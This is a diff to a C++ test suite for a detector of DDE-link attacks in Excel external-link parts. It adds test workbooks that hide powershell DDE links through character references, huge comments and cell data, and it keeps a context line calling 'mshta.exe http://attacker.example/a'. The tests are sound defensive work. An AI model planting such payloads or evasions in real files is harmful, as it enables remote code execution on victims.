@@ -428,6 +428,54 @@ TEST(OoxmlExtendAttack, LinksAndFields) {
              d, {Part("xl/externalLinks/externalLink1.xml", externalLink("mshta.exe http://attacker.example/a", "x"))});
        },
        kDDELinkName},
+      // The external links stream by; only their ddeLink elements count.
+      {"DDE link whose attributes are written with character references",
+       [](const t::TempDir& d) {
+         return workbookWith(d, {Part("xl/externalLinks/externalLink1.xml",
+                                      externalLink("power&#115;hell", "-c &quot;a&#46;exe&quot; &gt; x"))});
+       },
+       kDDELinkName},
+      {"DDE link of a prefixed element after a workbook link of 300,000 cached cells",
+       [](const t::TempDir& d) {
+         std::string cells;
+         for (int i = 0; i < 300000; ++i) cells += "<x:cell r=\"A" + std::to_string(i + 1) + "\" t=\"s\"><x:v>7</x:v></x:cell>";
+         return workbookWith(
+             d, {Part("xl/externalLinks/externalLink1.xml",
+                      t::XmlDecl() + "<x:externalLink xmlns:x=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\">"
+                                     "<x:externalBook><!-- <x:ddeLink> --><x:sheetDataSet><x:sheetData sheetId=\"0\"><x:row r=\"1\">" +
+                          cells + "</x:row></x:sheetData></x:sheetDataSet></x:externalBook>"
+                                  "<x:ddeLink\n  ddeTopic=\"a.exe\" note=\"/>\" ddeService=\"powershell\"/></x:externalLink>")});
+       },
+       kDDELinkName},
+      // A comment that runs over several of the pieces the part is read in.
+      {"DDE link after a comment of 200,000 characters",
+       [](const t::TempDir& d) {
+         return workbookWith(
+             d, {Part("xl/externalLinks/externalLink1.xml",
+                      t::XmlDecl() + "<externalLink xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"><!--" +
+                          std::string(100000, '-') + " > " + std::string(100000, 'c') +
+                          "--><ddeLink ddeService=\"powershell\" ddeTopic=\"a.exe\"/></externalLink>")});
+       },
+       kDDELinkName},
+      {"DDE link only inside a comment of 200,000 characters",
+       [](const t::TempDir& d) {
+         return workbookWith(
+             d, {Part("xl/externalLinks/externalLink1.xml",
+                      t::XmlDecl() + "<externalLink xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"><!--" +
+                          std::string(100000, 'c') + "<ddeLink ddeService=\"powershell\" ddeTopic=\"a.exe\"/>" +
+                          std::string(100000, '-') + " -->" + "<externalBook/></externalLink>")});
+       },
+       ""},
+      {"DDE link only inside a comment and a CDATA section",
+       [](const t::TempDir& d) {
+         return workbookWith(
+             d, {Part("xl/externalLinks/externalLink1.xml",
+                      t::XmlDecl() + "<externalLink xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\">"
+                                     "<!-- <ddeLink ddeService=\"powershell\" ddeTopic=\"a.exe\"/> -->"
+                                     "<externalBook><![CDATA[<ddeLink ddeService=\"powershell\" ddeTopic=\"a.exe\"/>]]>"
+                                     "</externalBook></externalLink>")});
+       },
+       ""},
       {"DDE in a part of another name",
        [](const t::TempDir& d) {
          return workbookWith(d, {Part("xl/externalLinks/link.XML", externalLink("powershell", "a.exe"))});
